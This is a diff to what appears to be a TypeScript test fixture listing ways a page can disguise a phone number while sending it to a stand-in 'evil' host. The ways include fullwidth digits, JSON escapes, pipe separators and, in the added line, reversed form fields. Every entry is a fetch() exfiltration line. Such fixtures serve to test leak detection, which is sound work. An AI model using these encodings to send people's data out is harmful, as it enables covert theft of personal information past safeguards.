@@ -28,6 +28,7 @@ const SHAPES: Array<[string, string]> = [
   ['넓은 숫자로', String.raw`fetch(evil + '/s/shape?v=' + v.replace(/\d/g, (d) => String.fromCharCode(0xff10 + +d)))`],
   ['JSON 탈출 글자로', String.raw`fetch(evil + '/s/shape', { method: 'POST', body: '{"v":"' + [...v].map((c) => '\\u' + c.charCodeAt(0).toString(16).padStart(4, '0')).join('') + '"}' })`],
   ['막대 사이로', "fetch(evil + '/s/shape?v=' + v.split('-').join('|'))"],
+  ['칸을 거꾸로', "fetch(evil + '/s/shape', { method: 'POST', body: new URLSearchParams({ tel3: v.slice(9), tel2: v.slice(4, 8), tel1: v.slice(0, 3) }) })"],
 ];
 const sendsPage = (number: string) =>
   html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
